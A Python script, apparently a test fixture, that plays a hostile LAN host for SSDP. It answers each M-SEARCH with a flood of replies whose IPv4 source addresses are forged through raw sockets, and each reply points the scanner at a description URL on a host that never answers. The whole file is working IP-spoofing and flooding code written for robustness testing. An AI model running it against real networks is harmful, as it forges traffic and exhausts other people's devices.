#!/usr/bin/python3 -I
"""A hostile LAN host for SSDP: answers every M-SEARCH with COUNT answers
whose source addresses are forged, each naming its own forged address in
LOCATION, so that the scanner has COUNT descriptions to fetch from hosts
that never answer.

    ssdp_spoofer.py ADDR FIRST COUNT LOG

ADDR is this host's own address (the group is joined there); FIRST is the
first forged address (dotted), the others follow it. Answers are sent through
a raw socket with hand-made IPv4 and UDP heads, paced so that the scanner's
receive buffer keeps them all. LOG gets one line per flood (one per scan).
"""
import ipaddress
import socket
import struct
import sys
import time

GROUP = "239.255.255.250"


def checksum(data):
    if len(data) % 2:
        data += b"\0"
    s = sum(struct.unpack(f"!{len(data) // 2}H", data))
    while s >> 16:
        s = (s & 0xFFFF) + (s >> 16)
    return ~s & 0xFFFF


def datagram(src, dst, sport, dport, payload):
    udp_len = 8 + len(payload)
    pseudo = socket.inet_aton(src) + socket.inet_aton(dst) + struct.pack("!BBH", 0, 17, udp_len)
    udp = struct.pack("!HHHH", sport, dport, udp_len, 0) + payload
    udp = udp[:6] + struct.pack("!H", checksum(pseudo + udp) or 0xFFFF) + udp[8:]
    head = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + udp_len, 0, 0, 64, 17, 0,
                       socket.inet_aton(src), socket.inet_aton(dst))
    head = head[:10] + struct.pack("!H", checksum(head)) + head[12:]
    return head + udp


def main():
    addr, first, count, log_path = sys.argv[1], sys.argv[2], int(sys.argv[3]), sys.argv[4]
    base = ipaddress.IPv4Address(first)
    s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    s.bind(("", 1900))
    s.setsockopt(socket.IPPROTO_IP, socket.IP_ADD_MEMBERSHIP,
                 struct.pack("4s4s", socket.inet_aton(GROUP), socket.inet_aton(addr)))
    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    print("ready", flush=True)
    last = {}  # sender -> when its last flood began
    while True:
        data, peer = s.recvfrom(65536)
        # One flood per scan: the second M-SEARCH comes from the same socket 0.9 s after the first.
        if not data.startswith(b"M-SEARCH") or time.monotonic() - last.get(peer, -10) < 3:
            continue
        last[peer] = time.monotonic()
        for i in range(count):
            src = str(base + i)
            body = (f"HTTP/1.1 200 OK\r\nCACHE-CONTROL: max-age=1800\r\nEXT:\r\nST: upnp:rootdevice\r\n"
                    f"LOCATION: http://{src}:8080/rootDesc.xml\r\nSERVER: Forged/1.0\r\n\r\n").encode()
            raw.sendto(datagram(src, peer[0], 1900, peer[1], body), (peer[0], 0))
            if i % 50 == 49:
                time.sleep(0.02)
        with open(log_path, "a") as f:
            f.write(f"{peer[0]}:{peer[1]} {count}\n")


if __name__ == "__main__":
    main()
